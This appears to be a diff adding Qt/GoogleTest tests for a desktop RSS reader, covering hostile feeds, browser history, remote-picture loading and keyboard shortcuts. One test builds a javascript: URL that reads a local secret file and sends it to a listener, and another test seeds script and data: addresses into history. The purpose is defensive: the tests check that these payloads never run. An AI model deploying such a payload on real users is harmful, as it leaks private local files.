@@ -1,0 +1,312 @@
+// Reading in the desktop program with the feeds an attacker writes and the pictures a reader
+// expects: addresses from feeds open only when they are web addresses, web pictures show (and
+// stay away when the user says so), and the window's keys work while a page holds the keyboard.
+#include <QBuffer>
+#include <QComboBox>
+#include <QDesktopServices>
+#include <QDir>
+#include <QImage>
+#include <QSettings>
+#include <algorithm>
+#include <fstream>
+#include <memory>
+#include <mutex>
+#include <sstream>
+
+#include "app/html_sanitizer.h"
+#include "app/settings_store_keys.h"
+#include "desktop_fixture.h"
+#include "ui/browser_page.h"
+
+namespace quillhaven {
+namespace {
+
+using namespace std::chrono_literals;
+
+std::string Png() {
+  QImage picture(12, 9, QImage::Format_RGB32);
+  picture.fill(Qt::darkGreen);
+  QByteArray bytes;
+  QBuffer buffer(&bytes);
+  picture.save(&buffer, "PNG");
+  return bytes.toStdString();
+}
+
+class ReadingTest : public test::DesktopTest {
+ protected:
+  ReadingTest() {
+    m_listener.HandleOthers([log = m_log](const httplib::Request& request, httplib::Response&) {
+      const std::lock_guard lock(log->mutex);
+      log->heard.push_back(request.path);
+    });
+    m_server.HandleOthers(
+        [log = m_log](const httplib::Request& request, httplib::Response& response) {
+          log->Served(request.path);
+          if (request.path.ends_with(".png")) {
+            response.set_content(Png(), "image/png");
+          } else {
+            response.set_content("<html><title>Site</title><body><p>Die Seite</p></body></html>",
+                                 "text/html");
+          }
+        });
+  }
+
+  void ServeFeed(const std::string& path, const std::string& channelLink,
+                 const std::vector<std::pair<std::string, std::string>>& items) {
+    std::string rss = "<rss version=\"2.0\"><channel><title>T</title><link>" +
+                      EscapeHtml(channelLink) + "</link>";
+    int guid = 0;
+    for (const auto& [link, description] : items) {
+      rss += "<item><title>Item " + std::to_string(guid) + "</title><guid>g" +
+             std::to_string(guid) + "</guid><link>" + EscapeHtml(link) + "</link><description>" +
+             EscapeHtml(description) + "</description></item>";
+      ++guid;
+    }
+    rss += "</channel></rss>";
+    m_server.Handle(
+        path, [log = m_log, rss](const httplib::Request& request, httplib::Response& response) {
+          log->Served(request.path);
+          response.set_content(rss, "application/rss+xml");
+        });
+  }
+
+  // Starts over one feed, activates the window as a click would, and refreshes the feed with F5
+  // pressed in the tree.
+  void StartAndRefresh(const std::string& path, const std::function<void(Settings&)>& adjust = {}) {
+    WriteConfiguration(
+        [&](GroupList& groups) {
+          AddGroup(groups, "G", {{"News", m_server.Url(path)}});
+        },
+        adjust);
+    Start();
+    Window()->activateWindow();
+    ASSERT_TRUE(QTest::qWaitForWindowActive(Window()));
+    ClickFeed();
+    Press(Qt::Key_F5);
+    ASSERT_TRUE(QTest::qWaitFor([&] { return FeedRecord().Unread > 0 && WaitForIdle(); }, 10000));
+  }
+  QTreeWidgetItem* FeedNode() const { return Root()->child(0)->child(0); }
+  Feed FeedRecord() const { return Model().Locked()->settings.groups[0].Feeds[0]; }
+  void ClickFeed() {
+    QTreeWidget* tree = TreeWidget();
+    QTest::mouseClick(tree->viewport(), Qt::LeftButton, {},
+                      tree->visualItemRect(FeedNode()).center());
+  }
+  // A key pressed where the keyboard is, the way the window system delivers it.
+  void Press(int key, Qt::KeyboardModifiers modifiers = Qt::NoModifier) {
+    // The window system answers an activation a moment later.
+    static_cast<void>(QTest::qWaitFor([] { return QApplication::focusWidget() != nullptr; }, 5000));
+    QWidget* focused = QApplication::focusWidget();
+    ASSERT_NE(focused, nullptr) << "nothing has the keyboard: the window lost its activation";
+    QTest::keyClick(focused, static_cast<Qt::Key>(key), modifiers);
+  }
+  // The page takes the keyboard as it does when the pointer comes over it.
+  void GiveThePageTheKeyboard() {
+    QWebEngineView* view = Window()->Browser().View();
+    ASSERT_NE(view, nullptr);
+    QEvent enter(QEvent::Enter);
+    QApplication::sendEvent(view, &enter);
+    ASSERT_TRUE(QTest::qWaitFor([&] { return view->focusProxy()->hasFocus(); }, 5000));
+    ASSERT_EQ(QApplication::focusWidget(), view->focusProxy());
+  }
+  std::vector<std::string> Heard() {
+    const std::lock_guard lock(m_log->mutex);
+    return m_log->heard;
+  }
+  int Served(const std::string& prefix) {
+    const std::lock_guard lock(m_log->mutex);
+    return static_cast<int>(
+        std::count_if(m_log->served.begin(), m_log->served.end(),
+                      [&](const std::string& path) { return path.starts_with(prefix); }));
+  }
+
+  // What the servers were asked for; shared with their threads, which outlive this fixture's own
+  // members.
+  struct RequestLog {
+    std::mutex mutex;
+    std::vector<std::string> heard;
+    std::vector<std::string> served;
+    void Served(const std::string& path) {
+      const std::lock_guard lock(mutex);
+      served.push_back(path);
+    }
+  };
+  std::shared_ptr<RequestLog> m_log = std::make_shared<RequestLog>();
+  test::LoopbackServer m_listener;
+};
+
+TEST_F(ReadingTest, AHostileFeedOpensNoLocalFileRunsNoScriptAndLeavesNothingInTheHistory) {
+  test::TempFolder secrets;
+  std::ofstream(secrets / "secret.txt") << "QHSECRET\n";
+  const std::string exfiltrate =
+      "javascript:(function(){var x=new XMLHttpRequest();x.open('GET','file://" +
+      secrets.Path().string() + "/secret.txt',false);x.send();new Image().src='" +
+      m_listener.Url("/leak?d=") + "'+encodeURIComponent(x.responseText);})()";
+  ServeFeed("/hostile.xml", exfiltrate,
+            {{"file://" + secrets.Path().string() + "/", ""}, {exfiltrate, ""}});
+  // Without the preview, selecting the feed opens its first row by itself.
+  StartAndRefresh("/hostile.xml", [](Settings& settings) { settings.ShowPreview = 0; });
+  ClickFeed();
+  CViewRight1& list = Window()->ArticleList();
+  ASSERT_TRUE(QTest::qWaitFor([&] { return list.SelectedRows().size() == 1; }, 10000));
+  ASSERT_TRUE(WaitForPage("Item 0")) << PageText().toStdString();
+  EXPECT_EQ(PageUrl(), GeneratedPageUrl()) << "the item's page, not the folder's listing";
+
+  list.setFocus(Qt::MouseFocusReason);
+  Press(Qt::Key_Down);
+  ASSERT_TRUE(WaitForPage("Item 1")) << PageText().toStdString();
+  Press(Qt::Key_W, Qt::ControlModifier);  // the feed's web site: the script address
+  QTest::qWait(1500);
+  EXPECT_EQ(PageUrl(), GeneratedPageUrl());
+  EXPECT_TRUE(Heard().empty()) << Heard().front();
+  EXPECT_FALSE(PageText().contains("QHSECRET"));
+  EXPECT_EQ(Window()->Browser().AddressBox()->count(), 0);
+
+  Stop();
+  const std::ifstream saved(m_data / kConfigFileName);
+  std::stringstream text;
+  text << saved.rdbuf();
+  EXPECT_EQ(text.str().find("BrowserHistory"), std::string::npos) << text.str();
+}
+
+TEST_F(ReadingTest, AScriptAddressInTheSavedHistoryIsDroppedOnLoad) {
+  WriteConfiguration(
+      [](GroupList& groups) { AddGroup(groups, "G", {}); },
+      [](Settings& settings) {
+        settings.HistoryUrls = {"javascript:alert(1)", "http://example.invalid/",
+                                "data:text/html,x"};
+        // Visits of the future, so that no age limit prunes them.
+        settings.HistoryTimes = {"2099-01-01 10:00", "2099-01-01 10:00", "2099-01-01 10:00"};
+      });
+  Start();
+  QComboBox* box = Window()->Browser().AddressBox();
+  ASSERT_EQ(box->count(), 1);
+  EXPECT_EQ(box->itemText(0), "http://example.invalid/");
+  EXPECT_EQ(Model().Locked()->settings.HistoryUrls,
+            std::vector<std::string>{"http://example.invalid/"});
+}
+
+TEST_F(ReadingTest, ThePreviewShowsWebPicturesAndOnesRelativeToTheItemsLink) {
+  ServeFeed("/pictures.xml", m_server.Url("/"),
+            {{m_server.Url("/dir/a.html"),
+              "<p>Absolut <img src=\"" + m_server.Url("/pic.png") + "\"></p>"},
+             {m_server.Url("/dir/b.html"), "<p>Relativ <img src=\"rel.png\"></p>"}});
+  StartAndRefresh("/pictures.xml");
+  ASSERT_TRUE(WaitForPage("Feed Vorschau")) << PageText().toStdString();
+  // Both shown, the relative one from beside the item's own page.
+  for (const char* source : {"/pic.png", "/dir/rel.png"}) {
+    SCOPED_TRACE(source);
+    const QString picture = QString("document.querySelector('img[src=\"%1\"]').naturalWidth")
+                                .arg(ToQt(m_server.Url(source)));
+    EXPECT_TRUE(QTest::qWaitFor([&] { return Evaluate(picture).toInt() == 12; }, 10000));
+  }
+  EXPECT_EQ(Served("/pic.png"), 1);
+  EXPECT_EQ(Served("/dir/rel.png"), 1);
+  QTest::qWait(300);
+  EXPECT_TRUE(Window()->grab().save(QDir::tempPath() + "/qh-reading-pictures.png"));
+}
+
+TEST_F(ReadingTest, WithRemotePicturesOffNoPictureIsRequested) {
+  QSettings().setValue(settings_store::kLoadRemotePictures, "false");
+  ServeFeed(
+      "/pictures.xml", m_server.Url("/"),
+      {{m_server.Url("/a.html"), "<p>Absolut <img src=\"" + m_server.Url("/pic.png") + "\"></p>"}});
+  StartAndRefresh("/pictures.xml");
+  ASSERT_TRUE(WaitForPage("Feed Vorschau")) << PageText().toStdString();
+  QTest::qWait(500);
+  EXPECT_EQ(Served("/pic.png"), 0);
+  // In its place a picture of the program's own, which names the address.
+  EXPECT_EQ(Evaluate("document.querySelector('img[title]').title").toString().toStdString(),
+            m_server.Url("/pic.png"));
+  EXPECT_GT(Evaluate("document.querySelector('img[title]').naturalWidth").toInt(), 0);
+}
+
+TEST_F(ReadingTest, TheWindowsKeysWorkWhileThePageHoldsTheKeyboard) {
+  ServeFeed("/keys.xml", m_server.Url("/site.html"), {{"", "<p>Beschreibung</p>"}});
+  StartAndRefresh("/keys.xml");
+  ASSERT_TRUE(WaitForPage("Feed Vorschau"));
+  const int fetched = Served("/keys.xml");
+
+  // An item page: F5 refreshes, Ctrl+W opens the feed's web site.
+  Window()->ArticleList().SelectRow(0);
+  ASSERT_TRUE(WaitForPage("Beschreibung"));
+  GiveThePageTheKeyboard();
+  Press(Qt::Key_F5);
+  EXPECT_TRUE(
+      QTest::qWaitFor([&] { return Served("/keys.xml") > fetched && WaitForIdle(); }, 10000));
+  GiveThePageTheKeyboard();
+  Press(Qt::Key_W, Qt::ControlModifier);
+  ASSERT_TRUE(WaitForPage("Die Seite")) << PageText().toStdString();
+
+  // A web page: F5 again, then Ctrl+Q ends the program.
+  GiveThePageTheKeyboard();
+  Press(Qt::Key_F5);
+  EXPECT_TRUE(QTest::qWaitFor([&] { return Served("/keys.xml") > fetched + 1; }, 10000));
+  ASSERT_TRUE(WaitForIdle());
+  GiveThePageTheKeyboard();
+  Press(Qt::Key_Q, Qt::ControlModifier);
+  EXPECT_TRUE(QTest::qWaitFor([&] { return !Window()->isVisible(); }, 5000));
+}
+
+// Takes the addresses handed to the desktop, so no real program starts.
+class DesktopOpens : public QObject {
+  Q_OBJECT
+
+ public:
+  DesktopOpens() {
+    for (const char* scheme : {"http", "https", "file"}) {
+      QDesktopServices::setUrlHandler(scheme, this, "Open");
+    }
+  }
+  ~DesktopOpens() override {
+    for (const char* scheme : {"http", "https", "file"}) {
+      QDesktopServices::unsetUrlHandler(scheme);
+    }
+  }
+  std::vector<QUrl> urls;
+
+ public slots:
+  void Open(const QUrl& url) { urls.push_back(url); }
+};
+
+TEST_F(ReadingTest, OpenInTheExternalBrowserFollowsOneRuleInTheMenuAndOnTheToolbar) {
+  DesktopOpens desktop;
+  ServeFeed("/external.xml", m_server.Url("/site.html"), {{"", "<p>Beschreibung</p>"}});
+  WriteConfiguration([&](GroupList& groups) {
+    AddGroup(groups, "G", {{"News", m_server.Url("/external.xml")}});
+  });
+  Start();
+  QAction* menu = Window()->Actions().Action(kCmdOpenExternal);
+  QAction* button = Window()->Browser().ToolbarAction(kCmdOpenExternal);
+  const auto same = [&](bool enabled) {
+    Window()->Actions().Update();
+    EXPECT_EQ(menu->isEnabled(), enabled);
+    EXPECT_EQ(button->isEnabled(), enabled);
+  };
+  same(false);  // no page yet
+  ClickFeed();
+  Run(kCmdRefresh);
+  ASSERT_TRUE(WaitForIdle());
+  ClickFeed();
+  ASSERT_TRUE(WaitForPage("Feed Vorschau"));
+  same(true);
+
+  // The generated page goes out as a copy in the cache folder.
+  QTest::mouseClick(Window()->Browser().Toolbar()->widgetForAction(button), Qt::LeftButton);
+  ASSERT_EQ(desktop.urls.size(), 1u);
+  EXPECT_EQ(desktop.urls[0],
+            QUrl::fromLocalFile(ToQt((Model().GetFolders().cache / "feed.html").string())));
+
+  // A web page goes out by its address; the menu runs the same command.
+  Run(kCmdFeedWebSite);
+  ASSERT_TRUE(WaitForPage("Die Seite"));
+  same(true);
+  menu->trigger();
+  ASSERT_EQ(desktop.urls.size(), 2u);
+  EXPECT_EQ(desktop.urls[1], QUrl(ToQt(m_server.Url("/site.html"))));
+}
+
+}  // namespace
+}  // namespace quillhaven
+
+#include "reading_test.moc"
